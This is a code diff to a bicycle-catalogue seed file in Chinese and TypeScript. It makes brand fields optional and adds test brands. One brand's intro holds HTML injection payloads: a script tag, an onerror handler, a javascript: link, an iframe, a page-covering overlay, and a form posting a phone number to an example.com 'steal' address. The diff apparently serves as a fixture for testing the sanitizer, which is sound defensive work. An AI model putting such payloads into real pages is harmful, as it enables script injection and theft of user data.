@@ -15,8 +15,12 @@ export interface SeedSeries {
 export interface SeedBrand {
   name: string;
   alias?: string;
-  country: string;
-  intro: string;
+  /** Absent: the brand has no country line. */
+  country?: string;
+  /** HTML; "{{base}}" stands for the server's address. Absent: no introduction. */
+  intro?: string;
+  /** false: the brand has no logo picture. */
+  logo?: boolean;
   /** Hue of its pictures. */
   hue: number;
   series: SeedSeries[];
@@ -97,5 +101,35 @@ export const BICYCLE_CATALOGUE: SeedBrand[] = [
     intro: '<p>7号工坊手工打造钢架单速车。</p>',
     hue: 50,
     series: [road('7号 单速', 2599, ['单速 经典'])],
+  },
+  {
+    name: '铁骑',
+    alias: 'Tieqi',
+    country: '中国',
+    intro:
+      '<h3>铁骑的故事</h3><p>铁骑从一间修车铺起步，三十年来只做钢架旅行车。</p>' +
+      '<img src="{{base}}catalogue/bike/1.svg" alt="铁骑旅行车"><p>每一副车架都由老师傅手工焊接。</p>',
+    hue: 10,
+    series: [road('铁骑 旅行', 4599, ['旅行 经典'])],
+  },
+  {
+    name: '夜枭',
+    country: '德国',
+    // What a careless catalogue editor might paste: none of it may run, post or cover the app.
+    intro:
+      '<p>夜枭只在夜里试车。</p><script>window.zevPwned = "script"</script>' +
+      '<img src="x" onerror="window.zevPwned = \'onerror\'">' +
+      '<iframe src="https://example.com/"></iframe>' +
+      '<form action="https://example.com/steal"><input name="phone"><button>领取</button></form>' +
+      '<div style="position: fixed; inset: 0; background: red">恭喜中奖</div>' +
+      '<a href="javascript:window.zevPwned = \'link\'">点我</a>',
+    hue: 300,
+    series: [road('夜枭 夜骑', 3999, ['夜骑 标准'])],
+  },
+  {
+    name: '无名车坊',
+    logo: false,
+    hue: 120,
+    series: [road('无名 通勤', 1299, ['通勤 基础'])],
   },
 ];
